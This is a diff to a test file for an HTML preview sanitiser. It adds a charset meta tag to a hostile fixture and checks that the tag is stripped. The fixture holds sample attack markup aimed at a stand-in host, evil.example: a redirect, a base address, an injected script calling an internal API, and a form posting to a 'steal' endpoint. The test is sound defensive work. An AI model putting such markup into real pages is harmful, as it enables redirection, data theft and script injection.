@@ -17,13 +17,13 @@ const docxOf = async (children: Paragraph[]) => new Uint8Array(await Packer.toBu
 
 describe('the HTML preview', () => {
   const hostile =
-    '<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><script>parent.talvo.api("/me")</script></head>' +
+    '<html><head><meta charset="windows-1252"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><script>parent.talvo.api("/me")</script></head>' +
     '<body><h1>Hello</h1><form action="https://evil.example/steal"><input name="p"></form><img src="https://evil.example/pixel.png"><a href="https://example.com/">out</a></body></html>';
 
   it('keeps the content, drops scripts, refreshes, base addresses and linked resources, and starts with its policy', () => {
     const doc = new DOMParser().parseFromString(hardenHtml(hostile), 'text/html');
     expect(doc.querySelector('h1')!.textContent).toBe('Hello');
-    expect(doc.querySelectorAll('script, base, link, meta[http-equiv="refresh"]')).toHaveLength(0);
+    expect(doc.querySelectorAll('script, base, link, meta[http-equiv="refresh"], meta[charset]')).toHaveLength(0);
     const policy = doc.head.firstElementChild!;
     expect(policy.getAttribute('http-equiv')).toBe('Content-Security-Policy');
     expect(policy.getAttribute('content')).toBe(FRAME_POLICY);
